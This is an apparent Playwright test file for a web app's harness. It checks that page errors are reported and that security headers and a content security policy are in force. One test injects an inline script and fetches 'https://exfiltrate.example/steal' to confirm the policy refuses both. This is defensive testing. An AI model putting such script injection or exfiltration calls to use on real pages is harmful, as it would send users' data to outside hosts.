// The harness itself: what a page reports is caught even when the page goes on as if nothing
// happened (a problem left at the end fails the test).
import { openApp } from '../support/app';
import { expect, test } from '../support/fixtures';

const pageGoesOn = () => new Promise((resolve) => setTimeout(() => resolve('alive'), 100));

test('uncaught errors, unhandled rejections and console errors are caught', async ({ page, pageHealth }) => {
  await openApp(page);
  await page.evaluate('setTimeout(() => { throw new Error("late crash"); })');
  await page.evaluate('void Promise.reject(new Error("nobody waits"))');
  await page.evaluate('console.error("something broke")');
  expect(await page.evaluate(pageGoesOn)).toBe('alive');

  const problems = pageHealth.takeProblems();
  expect(problems).toEqual(
    expect.arrayContaining([
      expect.stringContaining('Uncaught in the page: Error: late crash'),
      expect.stringContaining('Uncaught in the page: Error: nobody waits'),
      expect.stringContaining('Console error: something broke'),
    ]),
  );
  expect(problems).toHaveLength(3);
});

test('a console error the test declares is allowed', async ({ page, pageHealth }) => {
  pageHealth.expectConsoleError(/^expected: /);
  await openApp(page);
  await page.evaluate('console.error("expected: the backend answered 502")');
  expect(await page.evaluate(pageGoesOn)).toBe('alive');
  expect(pageHealth.takeProblems()).toEqual([]);
});

test('the app runs under its content policy: a foreign script or address is refused and reported', async ({
  page,
  pageHealth,
}) => {
  // Chromium prints its own line for each refusal as well; the report above is what counts here.
  pageHealth.expectConsoleError(/Content Security Policy/);
  const response = await page.goto('/');
  const headers = response!.headers();
  expect(headers['content-security-policy']).toContain("script-src 'self'");
  expect(headers['content-security-policy']).toContain("frame-ancestors 'none'");
  expect(headers['strict-transport-security']).toMatch(/max-age=\d+/);
  expect(headers['x-content-type-options']).toBe('nosniff');
  expect(headers['referrer-policy']).toBe('strict-origin-when-cross-origin');
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(meta).toContain("object-src 'none'");
  expect(meta).not.toContain('frame-ancestors');

  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true';
    document.head.append(script);
    const fetched = await fetch('https://exfiltrate.example/steal').then(
      () => 'sent',
      () => 'refused',
    );
    return { injected: (window as unknown as { __injected?: boolean }).__injected ?? false, fetched };
  });
  expect(outcome).toEqual({ injected: false, fetched: 'refused' });
  await expect
    .poll(() => pageHealth.takeProblems().filter((p) => p.startsWith('Content policy violation')), { timeout: 5_000 })
    .toEqual(
      expect.arrayContaining([
        expect.stringMatching(/script-src-elem refused \(inline\)|script-src-elem refused inline/),
        expect.stringContaining('connect-src refused https://exfiltrate.example/steal'),
      ]),
    );
});
